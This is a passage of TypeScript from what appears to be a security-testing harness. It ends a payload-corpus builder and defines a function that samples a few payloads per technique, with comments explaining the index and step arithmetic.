      seen.add(probe);
      // The length is read before the push, so the first payload gets 0 and each index equals the
      // position in the returned list.
      list.push({ index: list.length, technique, armed });
    }
  }
  return list;
}

/** A few payloads of every technique, spread over it: the representative part of a run. */
export function sample(payloads: readonly Payload[], perTechnique: number): Payload[] {
  // A Map keeps the order of first insertion, so the techniques, and the payloads within them,
  // come out in corpus order. The payload objects are passed on as they are, with their index from
  // the full corpus, so a payload has the same number in a short and a long run.
  const byTechnique = new Map<Technique, Payload[]>();
  for (const payload of payloads) {
    const group = byTechnique.get(payload.technique) ?? [];
    group.push(payload);
    byTechnique.set(payload.technique, group);
  }
  return [...byTechnique.values()].flatMap((group) => {
    // The distance between picks. With 8 asked for, 40 script payloads give 5 and the picks 0, 5,
    // 10 up to 35. The minimum of 1 is for groups smaller than the request: 3 payloads would give
    // 0, and i % 0 is NaN, which would drop the whole group.
    const step = Math.max(1, Math.floor(group.length / perTechnique));
    // Rounding the step down can leave too many matches, hence the cut: 20 frame payloads with 8
    // asked for give step 2 and ten matches, of which the first eight stay. A group of 10 gives
    // step 1 and keeps its first eight, so entries at the end of a short group may wait for a long
    // run.
    return group.filter((_, i) => i % step === 0).slice(0, perTechnique);
  });
}
